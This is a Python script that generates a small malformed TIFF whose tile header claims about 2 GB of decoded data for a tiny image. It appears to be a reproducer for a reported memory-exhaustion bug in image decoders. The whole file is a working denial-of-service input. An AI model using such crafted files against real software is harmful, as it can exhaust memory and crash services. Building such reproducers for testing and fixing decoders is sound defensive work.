#!/usr/bin/env python3
"""Writes tiff_tall_tile.tif: a 180-byte TIFF whose one Deflate tile claims
246 x 131080 pixels of 64 eight-bit samples (about 2 GB decoded) for a
picture of 246 x 2, while its data inflates to one row of zeros. A reader
that sizes its tile buffer by the tile's header alone asks for the 2 GB
before it reads a byte of the data.

    python3 tiff_tall_tile.py OUT.tif
"""
import struct
import sys
import zlib

WIDTH, HEIGHT = 246, 2
TILE_WIDTH, TILE_LENGTH = 246, 131080
SAMPLES = 64

data = zlib.compress(bytes(WIDTH * SAMPLES), 9)
entries = [  # tag, type (3 SHORT, 4 LONG), value
    (256, 4, WIDTH),
    (257, 4, HEIGHT),
    (258, 3, 8),
    (259, 3, 8),  # Deflate
    (262, 3, 2),  # RGB
    (277, 3, SAMPLES),
    (322, 4, TILE_WIDTH),
    (323, 4, TILE_LENGTH),
    (324, 4, 0),  # the tile's offset, set below
    (325, 4, len(data)),
]
ifd_size = 2 + 12 * len(entries) + 4
data_at = 8 + ifd_size
out = bytearray(b"II*\0" + struct.pack("<I", 8))
out += struct.pack("<H", len(entries))
for tag, kind, value in entries:
    if tag == 324:
        value = data_at
    packed = struct.pack("<H", value) + b"\0\0" if kind == 3 else struct.pack("<I", value)
    out += struct.pack("<HHI", tag, kind, 1) + packed
out += struct.pack("<I", 0)  # no next directory
out += data
# The reported file's size: trailing bytes that nothing reads.
out += bytes(180 - len(out))
with open(sys.argv[1], "wb") as f:
    f.write(out)
